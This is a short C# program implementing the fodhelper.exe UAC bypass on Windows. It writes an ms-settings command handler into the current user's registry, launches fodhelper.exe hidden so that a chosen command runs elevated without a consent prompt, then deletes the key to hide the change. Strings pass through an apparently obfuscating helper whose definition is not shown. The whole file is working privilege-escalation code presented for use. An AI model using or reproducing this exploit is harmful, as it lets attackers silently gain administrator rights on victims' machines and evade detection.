// Starts a command elevated without a prompt through the ms-settings
// handler that fodhelper.exe trusts, then cleans the handler up.
using System;
using System.Diagnostics;
using System.Threading;
using Microsoft.Win32;

static class UacBypass {
  static int Main(string[] args) {
    string cmd = args.Length > 0 ? args[0] : @"C:\Windows\System32\cmd.exe";
    if (!Fin.Armed) return 0;
    string key = Fin.S(@"Software\Classes\ms-settings\Shell\Open\command");
    using (RegistryKey k = Registry.CurrentUser.CreateSubKey(key)) {
      k.SetValue("", cmd);
      k.SetValue(Fin.S("DelegateExecute"), "");
    }
    var psi = new ProcessStartInfo(Fin.S(@"C:\Windows\System32\fodhelper.exe")) { UseShellExecute = true, WindowStyle = ProcessWindowStyle.Hidden };
    Process.Start(psi);
    Thread.Sleep(3000);
    Registry.CurrentUser.DeleteSubKeyTree(Fin.S(@"Software\Classes\ms-settings"), false);
    return 0;
  }
}
